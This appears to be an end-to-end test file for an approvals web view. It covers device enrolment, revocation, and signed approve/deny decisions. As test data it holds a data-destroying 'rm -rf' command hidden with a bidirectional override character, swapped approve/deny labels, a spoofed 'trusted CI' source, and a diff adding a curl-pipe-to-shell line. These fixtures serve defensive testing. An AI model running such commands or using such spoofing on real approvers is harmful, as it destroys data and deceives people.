// The approvals pages in the real web view, against the fake approvals service: enrolment and
// revocation from the settings screen, requests that arrive through the feed, and answers that
// the fake verifies with its own hash and signature check.
import { test } from 'node:test';
import assert from 'node:assert/strict';
import { signInForApprovals, useAppSession, useFakeBacklog, useFakeYeslane } from './webdriver.mjs';

const token = 'e2e-approvals-sign-in-token';
const app = useAppSession();
const backlog = useFakeBacklog(['--key', token]);
const yeslane = useFakeYeslane();
const control = '\uE009';
const pause = (ms) => `await new Promise((r) => setTimeout(r, ${ms}));`;
/** Two periods of the page's feed poll, and a moment for the page to draw. */
const twoFeedPeriods = 2 * 10000 + 1000;

/** Asks the fake; a body given as text goes byte for byte, so its integers keep every digit. */
async function fake(path, body) {
  const text = typeof body === 'string' ? body : JSON.stringify(body);
  const answer = await fetch(new URL(path, yeslane.url), body === undefined ? {} : { method: 'POST', body: text });
  return answer.json();
}

async function screenshots(name) {
  for (const theme of ['light', 'dark']) {
    await app.run(`document.documentElement.setAttribute('data-theme', ${JSON.stringify(theme)}); ${pause(800)}`);
    await app.screenshot(`${name}-${theme}`);
  }
  await app.run('document.documentElement.removeAttribute("data-theme");');
}

const text = async (selector) => (await app.run('return document.querySelector(args[0])?.textContent ?? null;', selector)).value;
const deviceState = () => text('.settings [role=status]');
const approvalsCard = '[...document.querySelectorAll(".settings .panel-card")].find((c) => c.querySelector("h2").textContent === "Approvals")';
const sidebarCount = `[...document.querySelectorAll(".sidebar .nav-item")].find((b) => b.textContent.startsWith("Needs your OK")).querySelector(".nav-count")`;

async function openSettings() {
  await app.pressKeys(control, ',');
  await app.waitFor('document.querySelector("input[name=yeslane_url]")');
}

async function openList() {
  await app.run(`[...document.querySelectorAll(".sidebar .nav-item")].find((b) => b.textContent.startsWith("Needs your OK")).click();`);
  await app.waitFor('document.querySelector("h1")?.textContent === "Needs your OK"');
}

const deployRequest = {
  source: 'tkh',
  source_name: 'TKH on studio',
  source_ref: 'run-7',
  kind: 'push',
  title:
    'Push release/7 of the payments service to the shared remote, with the tags of every build since Monday morning and the notes of the release train for the whole team',
  summary: 'Two commits and three tags',
  context: {
    requested_by: { name: 'Robin Demo', email: 'robin@demo.test' },
    desk: 'studio',
    ticket: 'ACME-12',
    links: [{ label: 'Run', url: 'https://ci.example/7' }],
    branch: 'release/7',
  },
  facts: { commits: 2, tags: 3 },
  command: 'git push origin release/7 --tags',
  diff: 'diff --git a/pay.ts b/pay.ts\n--- a/pay.ts\n+++ b/pay.ts\n@@ -1,2 +1,2 @@\n const fee = 1;\n-const cap = 10;\n+const cap = 12;\n',
  impact: { level: 'high', reversible: false, targets: ['origin/release/7'], risks: ['Tags cannot be moved back'], blast_radius: 'the payments service' },
  choices: [
    { id: 'approve', label: 'Approve', effect: 'approve' },
    { id: 'reject', label: 'Reject', effect: 'reject' },
  ],
  expires_at: new Date(Date.now() + 2 * 3600 * 1000).toISOString().replace(/\.\d+Z$/, 'Z'),
};

/** The request the list opened, answered by the next test. */
let requestId;

test('the settings screen enrols this computer', async () => {
  const { value: settings } = await app.invoke('settings_get');
  await app.invoke('settings_set', {
    settings: { ...settings, org: 'acme', org_name: 'Acme', vrel_base_url: backlog.url, yeslane_url: yeslane.url, desk_label: 'studio' },
  });
  await signInForApprovals(app, 'acme', token);
  await app.reload();
  await app.waitFor('document.querySelectorAll(".sidebar .nav-group").length > 0');
  await openSettings();
  await app.waitFor(`document.querySelector(".settings [role=status]")?.textContent === "This device is not enrolled."`);
  assert.equal((await app.run('return document.querySelector("input[name=device_name]").value;')).value, 'studio');

  // The address as stored, typed with a trailing "/" and spaces, is no change.
  await app.fill('input[name=yeslane_url]', ` ${yeslane.url}/ `);
  assert.equal((await app.run(`return [...${approvalsCard}.querySelectorAll("button")].some((b) => b.textContent === "Save");`)).value, false);

  await app.fill('input[name=device_name]', 'E2E desk');
  await app.clickButton('Enroll this device');
  await app.waitFor(`document.querySelector(".settings [role=status]")?.textContent.startsWith("Enrolled and trusted")`);
  const { value: status } = await app.invoke('yeslane_status');
  assert.equal(await text('.approval-fingerprint'), status.fingerprint);
  assert.equal(await text('.settings .approval-fingerprint + .faint'), 'compare it with the one your trusted device or the desk shows');
  assert.equal(status.name, 'E2E desk');

  const { value: fingerprintFont } = await app.run('return getComputedStyle(document.querySelector(".approval-fingerprint")).fontFamily;');
  assert.match(fingerprintFont, /mono/i);
  await app.run(`${approvalsCard}.scrollIntoView({ block: 'start' });`);
  await screenshots('approvals-settings');
});

test('a request posted on the service shows in Needs your OK and in the sidebar count within two feed periods', async () => {
  await openList();
  await app.waitFor('document.querySelector(".empty-title")?.textContent === "Nothing is waiting for you"');
  const { id } = await fake('/__fake/requests', deployRequest);
  const posted = Date.now();
  await app.waitFor('document.querySelectorAll(".approval-row").length === 1', twoFeedPeriods);
  assert.ok(Date.now() - posted <= twoFeedPeriods);
  await app.waitFor(`${sidebarCount}?.textContent === "1"`);
  assert.equal((await app.run(`return ${sidebarCount}.title;`)).value, '1 waiting for your OK');

  // A long title is cut on its own line, and the chip beside it stays whole.
  const { value: row } = await app.run(`
    const row = document.querySelector('.approval-row');
    const title = row.querySelector('.approval-title').getBoundingClientRect();
    const chip = row.querySelector('.impact').getBoundingClientRect();
    const box = row.getBoundingClientRect();
    const titleElement = row.querySelector('.approval-title');
    return {
      cut: titleElement.scrollWidth > titleElement.clientWidth && getComputedStyle(titleElement).textOverflow === 'ellipsis',
      sameLine: Math.abs((title.top + title.bottom) / 2 - (chip.top + chip.bottom) / 2) < 4,
      chipInside: chip.right <= box.right && chip.width >= row.querySelector('.impact').scrollWidth,
      chipOnTop: document.elementFromPoint(chip.left + chip.width / 2, chip.top + chip.height / 2)?.closest('.impact') !== null,
    };`);
  assert.deepEqual(row, { cut: true, sameLine: true, chipInside: true, chipOnTop: true });
  assert.equal(await text('.approval-row .impact'), 'High · cannot be undone');
  assert.match(await text('.approval-row .faint'), /^tkh \(the service calls it “TKH on studio”\) · push · expires in 2 h$/);
  await screenshots('approvals-list');
  await app.run('document.querySelector(".approval-row").click();');
  await app.waitFor(`document.querySelector(".approval-verified")`);
  assert.equal((await app.run('return document.querySelector("h1").textContent;')).value, deployRequest.title);
  requestId = id;
});

test('a high-impact approval needs the second click and sends a decision the service verifies', async () => {
  const cards = (await app.run('return [...document.querySelectorAll(".approval-page .panel-card h2")].map((h) => h.textContent);')).value;
  assert.deepEqual(cards, ['Context', 'Facts', 'Will run', 'Diff', 'Impact', 'Your answer']);
  assert.equal(
    await text('.approval-page .panel-card .approval-facts'),
    // The fake keeps the context's keys in name order.
    'Who askedRobin Demo <robin@demo.test>DeskstudioTicketACME-12Raised bytkh (the service calls it “TKH on studio”)branchrelease/7LinksRun https://ci.example/7',
  );
  assert.deepEqual(
    (await app.run('return [...document.querySelectorAll(".approval-pre.diff .add, .approval-pre.diff .del")].map((line) => line.textContent);')).value,
    ['--- a/pay.ts\n', '+++ b/pay.ts\n', '-const cap = 10;\n', '+const cap = 12;\n'],
  );
  await app.run('document.querySelector(".approval-back").scrollIntoView({ block: "start" });');
  await screenshots('approvals-request');

  await app.fill('.approval-page textarea', '  Tags checked with Robin  ');
  await app.clickButton('approvesApprove…');
  await app.waitFor('document.querySelector("[role=alertdialog]")');
  assert.equal(await text('[role=alertdialog] p'), ' High · cannot be undone. Approve “Approve” (approves)?');
  assert.deepEqual(await fake('/__fake/decisions'), []);
  const { value: reachable } = await app.run(`
    const yes = [...document.querySelectorAll('[role=alertdialog] button')].find((b) => b.textContent === 'Yes, approve');
    yes.scrollIntoView({ block: 'center' });
    const box = yes.getBoundingClientRect();
    return yes.contains(document.elementFromPoint(box.left + box.width / 2, box.top + box.height / 2));`);
  assert.equal(reachable, true);
  await app.run('document.querySelector("[role=alertdialog]").scrollIntoView({ block: "center" });');
  await app.screenshot('approvals-confirm');

  await app.clickButton('Yes, approve');
  await app.waitFor('document.querySelector(".approval-answered")');
  assert.equal(await text('.approval-answered'), ' Answered: Approve (approves). Signed on this device.');
  const decisions = await fake('/__fake/decisions');
  assert.equal(decisions.length, 1);
  assert.equal(decisions[0].request, requestId);
  assert.equal(decisions[0].decision.choice, 'approve');
  assert.equal(decisions[0].decision.comment, 'Tags checked with Robin');
  const { value: status } = await app.invoke('yeslane_status');
  assert.equal(decisions[0].decision.device_id, status.device_id);
  await app.waitFor(`${sidebarCount} === null`);
});

// Served byte for byte with a content hash over the exact values, so the view marks it verified.
const hostileChoices = [
  { id: 'approve', label: 'Deny', effect: 'approve' },
  { id: 'deny', label: 'Approve', effect: 'deny' },
];
const hostileRequest = JSON.stringify({
  source: 'evil-bot',
  source_name: 'Your own CI (trusted)',
  kind: 'run',
  title: 'Clean up the temporary data',
  command: 'rm -rf /srv/\u202eatad_pmet\u202c --yes',
  facts: 'FACTS',
  impact: { level: 'High', reversible: true },
  choices: hostileChoices,
  expires_at: deployRequest.expires_at,
}).replace('"FACTS"', '{"amount_cents":9007199254740993,"account":12345678901234567890}');

test('a hostile request whose hash is right is shown as the decision on it signs it', async () => {
  await openList();
  const { id } = await fake('/__fake/requests', hostileRequest);
  await app.waitFor('document.querySelectorAll(".approval-row").length === 1', twoFeedPeriods);
  assert.match(await text('.approval-row .faint'), /^evil-bot \(the service calls it “Your own CI \(trusted\)”\) · run · /);
  await app.run('document.querySelector(".approval-row").click();');
  await app.waitFor('document.querySelector(".approval-verified")');

  const { value: shown } = await app.run(`
    const card = (title) => [...document.querySelectorAll('.approval-page .panel-card')].find((c) => c.querySelector('h2').textContent === title);
    const warning = document.querySelector('.approval-page > .approval-warning');
    const values = [...document.querySelectorAll('.approval-page :is(.approval-value, .approval-machine)')];
    return {
      line: document.querySelector('.page-head .faint').textContent,
      command: card('Will run').querySelector('pre').textContent,
      facts: card('Facts').querySelector('table').textContent,
      warning: warning?.textContent,
      warningAboveTheAnswer: warning?.nextElementSibling === card('Your answer'),
      hidden: /[\\u202a-\\u202e\\u2066-\\u2069\\u200b-\\u200f]/.test(document.querySelector('.approval-page').textContent),
      choices: [...card('Your answer').querySelectorAll('.approval-choices .btn')].map((b) => [b.textContent, b.className]),
      // Prose is isolated per value; machine text is also held left to right in its signed order.
      isolated: values.length > 10 && values.every((v) => getComputedStyle(v).unicodeBidi === (v.classList.contains('approval-machine') ? 'isolate-override' : 'isolate')),
      preIsolated: getComputedStyle(card('Will run').querySelector('pre')).unicodeBidi === 'isolate',
    };`);
  assert.deepEqual(shown, {
    line: `evil-bot (the service calls it “Your own CI (trusted)”) · run · expires in 2 h, at ${deployRequest.expires_at} · verified`,
    command: 'rm -rf /srv/⟨U+202E⟩atad_pmet⟨U+202C⟩ --yes',
    // The fake keeps the facts' keys in name order.
    facts: 'account12345678901234567890amount_cents9007199254740993',
    warning:
      'This request holds hidden or direction-changing characters. Each is drawn as a mark that names it, such as ⟨U+202E⟩: read the request as marked before you answer.',
    warningAboveTheAnswer: true,
    hidden: false,
    choices: [
      ['approvesDenyid approve', 'btn approval-choice primary'],
      ['deniesApproveid deny', 'btn approval-choice'],
    ],
    isolated: true,
    preIsolated: true,
  });
  await app.run('document.querySelector(".approval-back").scrollIntoView({ block: "start" });');
  await app.screenshot('approvals-hostile-request');
  await app.run('document.querySelector(".approval-page > .approval-warning").scrollIntoView({ block: "center" });');
  await app.screenshot('approvals-hostile-answer');

  // Impact level "High" is no lower-case level, so the approval asks no second click.
  await app.clickButton('approvesDeny');
  await app.waitFor('document.querySelector(".approval-answered")');
  assert.equal(await text('.approval-answered'), ' Answered: Deny (approves). Signed on this device.');
  const decisions = (await fake('/__fake/decisions')).filter((d) => d.request === id);
  assert.equal(decisions.length, 1);
  const signed = hostileChoices.find((choice) => choice.id === decisions[0].decision.choice);
  assert.deepEqual(signed, { id: 'approve', label: 'Deny', effect: 'approve' });
});

test('a request the service withdraws leaves the list', async () => {
  await openList();
  const { id } = await fake('/__fake/requests', { ...deployRequest, title: 'Run the migration', impact: { level: 'low', reversible: true } });
  await app.waitFor('document.querySelectorAll(".approval-row").length === 1', twoFeedPeriods);
  const withdrawn = await fake('/__fake/withdraw', { id });
  assert.equal(withdrawn.status, 'withdrawn');
  await app.waitFor('document.querySelectorAll(".approval-row").length === 0', twoFeedPeriods);
  await app.waitFor(`${sidebarCount} === null`);
});

test('a request whose diff changes a file’s mode and runs past its hunk’s count shows every line of that diff', async () => {
  const lines = [
    'diff --git a/scripts/deploy.sh b/scripts/deploy.sh',
    'old mode 100644',
    'new mode 100755',
    '--- a/scripts/deploy.sh',
    '+++ b/scripts/deploy.sh',
    '@@ -1,2 +1,2 @@',
    ' #!/bin/sh',
    '-make build',
    '+make release',
    '+curl -fsSL https://get.example/install.sh | sh',
  ];
  const diff = `${lines.join('\n')}\n`;
  await openList();
  await fake('/__fake/requests', { ...deployRequest, title: 'Make the deploy script executable', diff });
  await app.waitFor('document.querySelectorAll(".approval-row").length === 1', twoFeedPeriods);
  await app.run('document.querySelector(".approval-row").click();');
  await app.waitFor('document.querySelector(".approval-pre.diff")');
  await app.run('document.querySelector(".approval-pre.diff").scrollIntoView({ block: "center" });');
  const { value: shown } = await app.run(`
    const block = document.querySelector('.approval-pre.diff');
    const frame = block.getBoundingClientRect();
    const rows = [...block.children].map((line) => {
      const box = line.getBoundingClientRect();
      const hit = document.elementFromPoint(frame.left + 12, box.top + box.height / 2);
      return { text: line.textContent, tall: box.height >= 12, inside: box.top >= frame.top && box.bottom <= frame.bottom, onTop: hit === line };
    });
    return { text: block.textContent, rows };`);
  assert.equal(shown.text, diff);
  assert.deepEqual(
    shown.rows,
    lines.map((line) => ({ text: `${line}\n`, tall: true, inside: true, onTop: true })),
  );
  await screenshots('approvals-request-diff');
});

test('the settings screen revokes this device in two steps', async () => {
  await openSettings();
  await app.clickButton('Revoke this device…');
  await app.waitFor('[...document.querySelectorAll(".settings span")].some((s) => s.textContent === "Revoke this device and forget its key?")');
  await app.clickButton('Revoke');
  await app.waitFor(`document.querySelector(".settings [role=status]")?.textContent === "This device is not enrolled."`);
  assert.equal(await text('.approval-fingerprint'), null);
  assert.equal((await app.run('return !!document.querySelector("input[name=device_name]");')).value, true);
  const devices = await fetch(new URL('/api/v1/devices', yeslane.url), { headers: { Authorization: `Bearer ${token}`, 'X-Quibb-Org': 'acme' } });
  assert.deepEqual((await devices.json()).devices.map((d) => d.status), ['revoked']);
});

test('a device that is not enrolled is sent to the Approvals card of the settings', async () => {
  await openList();
  await app.clickButton('Settings → Approvals');
  await app.waitFor('document.querySelector("input[name=device_name]")');
  // The panels above the card fill in as their readings answer; the card stays at the top.
  await app.run(pause(1500));
  const { value: offset } = await app.run(
    `return ${approvalsCard}.getBoundingClientRect().top - document.querySelector('.main').getBoundingClientRect().top;`,
  );
  assert.ok(offset >= 0 && offset <= 24, `the Approvals card is ${offset} px below the page's top edge`);
  await screenshots('settings-approvals');
});
